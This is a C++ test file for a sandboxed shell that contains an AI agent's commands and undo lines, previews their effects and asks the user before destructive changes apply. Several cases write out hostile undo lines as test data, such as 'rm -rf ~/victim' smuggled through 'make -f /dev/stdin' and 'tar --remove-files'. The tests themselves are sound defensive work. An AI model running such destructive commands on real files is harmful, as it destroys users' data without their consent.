        EXPECT_EQ(sink.effects.filter(QStringLiteral(": a place that grants access or starts programs")).size(), 1)
            << sink.effects.join(u'|').toStdString();
        EXPECT_EQ(outcome.kind, Kind::declined);
        EXPECT_FALSE(exists(c.made));
        EXPECT_TRUE(scratchEmpty());
    }
    // Beside them, a new file elsewhere (in ~/.config too) is applied at once;
    // so are a module in the user site folder (imported only when asked
    // for), a file on the Desktop that is no launcher, and a new repository
    // with git's own sample hooks, which never run.
    AnsweringSink sink(false);
    dispatch(QStringLiteral("mkdir -p ~/.config/other ~/notes && echo x > ~/.config/other/a && echo x > ~/notes/a"), sink);
    EXPECT_TRUE(sink.asked.isEmpty()) << sink.effects.join(u'|').toStdString();
    EXPECT_TRUE(exists(".config/other/a"));
    AnsweringSink quiet(false);
    dispatch(QStringLiteral("mkdir -p '%1/tool' ~/Desktop && touch '%1/tool/__init__.py' ~/Desktop/notes.txt && "
                            "git init -q ~/fresh")
                 .arg(site),
             quiet);
    EXPECT_TRUE(quiet.asked.isEmpty()) << quiet.effects.join(u'|').toStdString();
    EXPECT_TRUE(exists("Desktop/notes.txt"));
    EXPECT_TRUE(exists("fresh/.git/hooks/pre-commit.sample"));
}

// Undo never loses the user's work: a file changed after Allow keeps the
// user's change, and the undo says so.
TEST_F(ContainedShell, UndoKeepsAFileTheUserChangedAfterwards)
{
    auto record = std::make_shared<UndoRecord>(1);
    AnsweringSink sink(true);
    runAgent(QStringLiteral("printf 'new\\n' > ~/victim/a"), QStringLiteral("rm -f ~/victim/a"), sink, record);
    ASSERT_EQ(read(home + QStringLiteral("/victim/a")), "new\n");
    {
        QFile file(home + QStringLiteral("/victim/a"));
        ASSERT_TRUE(file.open(QIODevice::Append));
        file.write("the user's line\n");
    }
    const std::optional<QString> failure = undo(*record);
    ASSERT_TRUE(failure);
    EXPECT_TRUE(failure->contains(QStringLiteral("Kept the newer ") + home + QStringLiteral("/victim/a")))
        << failure->toStdString();
    EXPECT_EQ(read(home + QStringLiteral("/victim/a")), "new\nthe user's line\n");
    EXPECT_EQ(record->latestFirst().size(), 1) << "the record still lists it";
}

// A folder the request renamed is the user's own: an undo line that would
// delete it under its new name asks first, and allowed, keeps it aside.
TEST_F(ContainedShell, ARenamedFolderIsNeverDeletedUnasked)
{
    auto record = std::make_shared<UndoRecord>(1);
    AnsweringSink sink(false);
    const QString deleting = QStringLiteral("tar --remove-files -cf /tmp/contained-undo.tar -C ~ victim-old");
    runAgent(QStringLiteral("mv ~/victim ~/victim-old"), deleting, sink, record);
    EXPECT_TRUE(sink.asked.isEmpty());
    ASSERT_TRUE(exists("victim-old/a"));
    const QList<UndoEntry> entries = record->latestFirst();
    ASSERT_EQ(entries.size(), 1);
    EXPECT_TRUE(madeBy(entries).isEmpty()) << "a rename makes nothing the undo may take unasked";

    AnsweringSink cancel(false);
    const AgentTools::UndoLineRun declined = undoLine(entries.first().shellLine, madeBy(entries), cancel);
    EXPECT_FALSE(declined.ran);
    ASSERT_EQ(cancel.asked.size(), 1);
    EXPECT_TRUE(cancel.effects.contains(QStringLiteral("Deletes 2 files in ~/victim-old")))
        << cancel.effects.join(u'|').toStdString();
    EXPECT_TRUE(exists("victim-old/a"));
    EXPECT_FALSE(QFileInfo::exists(QStringLiteral("/tmp/contained-undo.tar")));

    QDir(platform::ContainedLayer::undoStoreRoot()).removeRecursively();
    AnsweringSink allow(true);
    EXPECT_TRUE(undoLine(entries.first().shellLine, madeBy(entries), allow).ran);
    QFile::remove(QStringLiteral("/tmp/contained-undo.tar"));
    EXPECT_FALSE(exists("victim-old"));
    EXPECT_FALSE(undoStoreEmpty()) << "what the undo line deleted is kept aside";
}

// The agent's undo line is the agent's word too: a hostile or wrong one
// (deleting the victim as the undo of a new file) runs contained, and what it
// would destroy waits on the card; Cancel throws it away.
TEST_F(ContainedShell, AnUndoLineThatWouldChangeMoreThanTheRequestMadeShowsItsEffectsFirst)
{
    const struct {
        const char *command;
        const char *undo;
        const char *effect;
    } cases[] = {
        {"touch ~/x", "make -s -f /dev/stdin <<< $'all:\\n\\trm -rf ~/victim'", "Deletes 2 files in ~/victim"},
        {"touch ~/x", "tar --remove-files -cf /tmp/contained-undo.tar -C ~ victim", "Deletes 2 files in ~/victim"},
        // What the request made inside the folder is its own; the rest is not.
        {"touch ~/victim/c", "rm -rf ~/victim", "Deletes 3 files in ~/victim"},
        {"mkdir ~/out", "cd ~/out && xxd ../victim/b ../victim/a", "Overwrites ~/victim/a"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.undo);
        writeVictim();
        QFile::remove(home + QStringLiteral("/victim/c"));
        QFile::remove(home + QStringLiteral("/x"));
        QDir(home + QStringLiteral("/out")).removeRecursively();
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink forward(false);
        runAgent(QString::fromUtf8(c.command), QString::fromUtf8(c.undo), forward, record);
        EXPECT_TRUE(forward.asked.isEmpty());
        const QList<UndoEntry> entries = record->latestFirst();
        ASSERT_EQ(entries.size(), 1);
        ASSERT_TRUE(entries.first().isShell());
        EXPECT_FALSE(entries.first().made.isEmpty()) << "the forward step's own paths are kept with its line";

        AnsweringSink cancel(false);
        const AgentTools::UndoLineRun declined = undoLine(entries.first().shellLine, madeBy(entries), cancel);
        EXPECT_FALSE(declined.ran);
        ASSERT_EQ(cancel.asked.size(), 1);
        ASSERT_FALSE(cancel.effects.isEmpty());
        EXPECT_EQ(cancel.effects.first(), QString::fromUtf8(c.effect)) << cancel.effects.join(u'|').toStdString();
        EXPECT_FALSE(cancel.kept) << "nothing offers to undo an undo";
        EXPECT_TRUE(read(home + QStringLiteral("/victim/a")) == "alpha\n" && read(home + QStringLiteral("/victim/b")) == "bravo\n");
        EXPECT_FALSE(QFileInfo::exists(QStringLiteral("/tmp/contained-undo.tar")));
        EXPECT_TRUE(scratchEmpty());
    }

    // Allowed, it applies what ran once; what it deleted stays in the undo store.
    writeVictim();
    QFile::remove(home + QStringLiteral("/victim/c"));
    AnsweringSink allow(true);
    const AgentTools::UndoLineRun allowed = undoLine(QStringLiteral("rm -rf ~/victim"), {home + QStringLiteral("/x")}, allow);
    EXPECT_TRUE(allowed.ran);
    EXPECT_EQ(allowed.result.exitCode, 0);
    EXPECT_FALSE(exists("victim"));
    EXPECT_FALSE(undoStoreEmpty());
}

// An undo that takes back only what the request's own steps made (the new
// file, the new folder, the file moved to a new name, moved back) applies
// unasked, and what it deletes or moves is kept aside first.
TEST_F(ContainedShell, AnUndoLineThatTakesBackOnlyWhatTheRequestMadeJustWorks)
{
    const struct {
        const char *command;
        const char *undo;
        const char *gone; // what the undo took away
        bool deletes;     // what it takes away is kept aside in the store
    } cases[] = {
        {"touch ~/new.txt", "rm ~/new.txt", "new.txt", true},
        {"mkdir -p ~/out && echo hi > ~/out/a", "rm -r ~/out", "out", true},
        {"mv ~/victim/a ~/victim/c", "mv ~/victim/c ~/victim/a", "victim/c", false},
        {"echo hi > ~/victim/c", "mv ~/victim/c ~/victim/d && rm ~/victim/d", "victim/c", true},
        {"echo hi > ~/new.txt", "mv ~/new.txt /tmp/contained-undo-moved.txt", "new.txt", false},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.undo);
        writeVictim();
        QDir(platform::ContainedLayer::undoStoreRoot()).removeRecursively();
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink sink(false);
        runAgent(QString::fromUtf8(c.command), QString::fromUtf8(c.undo), sink, record);
        ASSERT_TRUE(exists(c.gone));
        const QList<UndoEntry> entries = record->latestFirst();
        ASSERT_EQ(entries.size(), 1);
        const AgentTools::UndoLineRun undone = undoLine(entries.first().shellLine, madeBy(entries), sink);
        EXPECT_TRUE(undone.ran);
        EXPECT_EQ(undone.result.exitCode, 0) << undone.result.error.toStdString();
        EXPECT_TRUE(sink.asked.isEmpty()) << sink.effects.join(u'|').toStdString();
        EXPECT_FALSE(exists(c.gone));
        EXPECT_TRUE(victimIntact());
        EXPECT_TRUE(scratchEmpty());
        EXPECT_EQ(undoStoreEmpty(), !c.deletes) << "what the undo line deleted is kept aside";
    }
    QFile::remove(QStringLiteral("/tmp/contained-undo-moved.txt"));

    // What the request made and the user changed since is theirs: the same
    // undo asks first, saying what changed, and declined it leaves the file.
    {
        QFile::remove(home + QStringLiteral("/new.txt"));
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink quiet(false);
        runAgent(QStringLiteral("touch ~/new.txt"), QStringLiteral("rm ~/new.txt"), quiet, record);
        ASSERT_TRUE(exists("new.txt"));
        {
            QFile file(home + QStringLiteral("/new.txt"));
            ASSERT_TRUE(file.open(QIODevice::Append));
            file.write("typed later\n");
        }
        const QList<UndoEntry> entries = record->latestFirst();
        AnsweringSink cancel(false);
        EXPECT_FALSE(undoLine(entries.first().shellLine, madeBy(entries), cancel).ran);
        ASSERT_EQ(cancel.asked.size(), 1);
        ASSERT_FALSE(cancel.effects.isEmpty());
        EXPECT_TRUE(cancel.effects.first().startsWith(QStringLiteral("~/new.txt was changed after the request, last at ")))
            << cancel.effects.join(u'|').toStdString();
        EXPECT_EQ(read(home + QStringLiteral("/new.txt")), "typed later\n");
        QFile::remove(home + QStringLiteral("/new.txt"));
    }

    // A line that fails says why, as a plain run does.
    AnsweringSink sink(false);
    const AgentTools::UndoLineRun failed = undoLine(QStringLiteral("rm ~/never-made.txt"), {}, sink);
    EXPECT_TRUE(failed.ran);
    EXPECT_NE(failed.result.exitCode, 0);
    EXPECT_TRUE(failed.result.error.contains(QStringLiteral("never-made.txt"))) << failed.result.error.toStdString();
    EXPECT_TRUE(sink.asked.isEmpty());
}

// Where nothing can run contained, an undo line that could change files asks first.
TEST_F(ContainedShell, WhereContainmentFailsAnUndoLineAsksFirst)
{
    platform::SharedOverride<platform::Containment> failing(
        std::make_unique<platform::FakeContainment>(QStringLiteral("user namespaces are switched off")));
    AnsweringSink sink(false);
    const AgentTools::UndoLineRun declined =
        undoLine(QStringLiteral("tar --remove-files -cf /dev/null -C ~ victim"), {}, sink);
    EXPECT_FALSE(declined.ran);
    ASSERT_EQ(sink.asked.size(), 1);
    ASSERT_EQ(sink.effects.size(), 1);
    EXPECT_TRUE(sink.effects.first().contains(QStringLiteral("user namespaces are switched off")));
    EXPECT_TRUE(victimIntact());
}

// What a routine's undo sees of the program: the confirmations it asks and
// the real shell runner.
class RoutineUndoAnswers final : public RoutineUndoSink {
public:
    explicit RoutineUndoAnswers(bool allow)
        : m_allow(allow)
    {
    }
    bool isWorking() const override { return false; }
    QCoro::Task<bool> requestConfirmation(QString description, QString command, bool undoable) override
    {
        QCoro::Task<bool> asking = requestConfirmation(description, command, undoable, {}, false);
        co_return co_await kept(asking);
    }
    QCoro::Task<bool> requestConfirmation(QString, QString command, bool, QStringList shown, bool) override
    {
        asked.append(command);
        effects = shown;
        co_return m_allow;
    }
    void setStatus(const QString &status) override { statuses.append(status); }
    CommandExecutor &undoExecutor() override { return executor; }

    QStringList asked;
    QStringList effects;
    QStringList statuses;
    CommandExecutor executor;

private:
    bool m_allow;
};

// A routine's undo line, written while nobody watched, runs contained: the
// one confirmation shows what it would change, and Cancel leaves the files.
TEST_F(ContainedShell, ARoutinesUndoShowsWhatItWouldChangeBeforeAnyOfItApplies)
{
    platform::SharedOverride<platform::SettingsStore> settings{std::make_unique<platform::MemorySettingsStore>()};
    platform::SharedOverride<platform::Notifications> notifications{std::make_unique<platform::FakeNotifications>()};
    RoutineStore::shared().reload();
    test::EnvironmentOverride homeVariable("HOME", home.toUtf8());
    test::WorkingDirectoryOverride working(home);
    const QString hostile = QStringLiteral("make -s -f /dev/stdin <<< $'all:\\n\\trm -rf ~/victim'");
    for (const bool allow : {false, true}) {
        SCOPED_TRACE(allow ? "allowed" : "cancelled");
        writeVictim();
        const auto [routine, run] = test::storedRoutineRun(hostile);
        RoutineUndoAnswers sink(allow);
        RoutineUndo flow(sink);
        flow.undo(run, routine.id);
        ASSERT_TRUE(test::waitUntil([&] { return !sink.statuses.isEmpty() && !sink.statuses.last().startsWith(u"Undoing"); },
                                    std::chrono::seconds(30)));
        EXPECT_EQ(sink.asked, QStringList{hostile});
        ASSERT_FALSE(sink.effects.isEmpty());
        EXPECT_EQ(sink.effects.first(), QStringLiteral("Deletes 2 files in ~/victim"));
        EXPECT_EQ(exists("victim"), !allow);
        if (!allow) {
            EXPECT_TRUE(victimIntact());
        }
        EXPECT_EQ(sink.statuses.last(), allow ? QStringLiteral("Undone — Tidy my Desktop") : QString());
        EXPECT_TRUE(scratchEmpty());
    }
}

TEST(ContainedShellRoad, ProvablyReadOnlyAndBackgroundLines)
{
    const char *readOnly[] = {"ps aux", "cat a | grep x | wc -l", "pgrep -l firefox", "df -h ~/x 2>/dev/null",
                              "ps aux | sort -k3", "echo $(id -u) >/dev/null", "head -3 a 2>&1"};
    for (const char *line : readOnly)
        EXPECT_TRUE(AgentTools::provablyReadOnly(QString::fromUtf8(line))) << line;
    const char *notReadOnly[] = {"ls -la ~", "find . -name '*.txt'", "du -sh ~/x", "echo $(date) >/dev/null",
                                 "ls > out", "find . -delete", "find . -fprint a", "sort -o a a", "uniq a b",
                                 "cat a | tee b", "xxd a b", "LD_PRELOAD=x ls", "python3 -c 1", "$x ls", "ls; rm a",
                                 "date -s 2020-01-01", "echo 'unclosed", ""};
    for (const char *line : notReadOnly)
        EXPECT_FALSE(AgentTools::provablyReadOnly(QString::fromUtf8(line))) << line;
    const char *background[] = {"sleep 10 &", "sleep 10 & ", "nohup x", ": tarnbolt-job k \"t\"; sleep 9", "setsid x",
                                "a; b &!"};
    for (const char *line : background)
        EXPECT_TRUE(AgentTools::startsBackgroundJob(QString::fromUtf8(line))) << line;
    const char *foreground[] = {"a && b", "a 2>&1", "a &> /dev/null", "a |& b", "ls", "a & b"};
    for (const char *line : foreground)
        EXPECT_FALSE(AgentTools::startsBackgroundJob(QString::fromUtf8(line))) << line;
}

} // namespace
